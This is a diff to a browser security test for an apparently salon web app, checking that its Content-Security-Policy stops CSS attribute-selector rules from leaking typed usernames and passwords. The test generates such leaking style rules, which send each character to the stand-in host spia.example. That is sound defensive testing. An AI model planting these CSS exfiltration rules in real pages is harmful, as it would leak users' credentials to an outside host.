@@ -1,6 +1,14 @@
 import type { Page, Route } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import { newPhonePage, onSignedOutPersonalArea, overlayGone, signInDemoCustomer, startWorld, type World } from './harness';
+import {
+  newPhonePage,
+  onSignedOutPersonalArea,
+  overlayGone,
+  requestsSoFarSeen,
+  signInDemoCustomer,
+  startWorld,
+  type World,
+} from './harness';
 
 let world: World;
 beforeAll(async () => {
@@ -39,10 +47,10 @@ describe('under the Content-Security-Policy', () => {
   it('a salon style sheet that selects on typed text learns nothing, though its https images load', async () => {
     const { page, context } = await newPhonePage(world);
     const spied: string[] = [];
-    await context.route('https://spia.example/**', (route) => {
-      spied.push(new URL(route.request().url()).pathname);
-      return route.fulfill({ status: 204 });
+    page.on('request', (r) => {
+      if (r.url().startsWith('https://spia.example/')) spied.push(new URL(r.url()).pathname);
     });
+    await context.route('https://spia.example/**', (route) => route.fulfill({ status: 204 }));
     const leak = (field: string) =>
       [...'aeiou@.!#1259']
         .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/${encodeURIComponent(ch)}) }`)
@@ -63,8 +71,11 @@ describe('under the Content-Security-Policy', () => {
     await page.getByLabel('User').pressSequentially('giulia.rossi');
     await page.getByLabel('password').pressSequentially('Aurora2025!');
     await expect.poll(() => spied).toContain('/canary');
-    // Give any leak the time the canary took, twice over.
-    await page.waitForTimeout(500);
+    // Reading the fields' style has the browser match the rules against what the fields hold now:
+    // a rule that matched shows in the field's background and has asked for its image.
+    const backgrounds = await page.locator('input').evaluateAll((inputs) => inputs.map((i) => getComputedStyle(i).backgroundImage));
+    expect(backgrounds.filter((b) => b.includes('spia.example'))).toEqual([]);
+    await requestsSoFarSeen(page);
     expect(spied).toEqual(['/canary']);
     await context.close();
   });
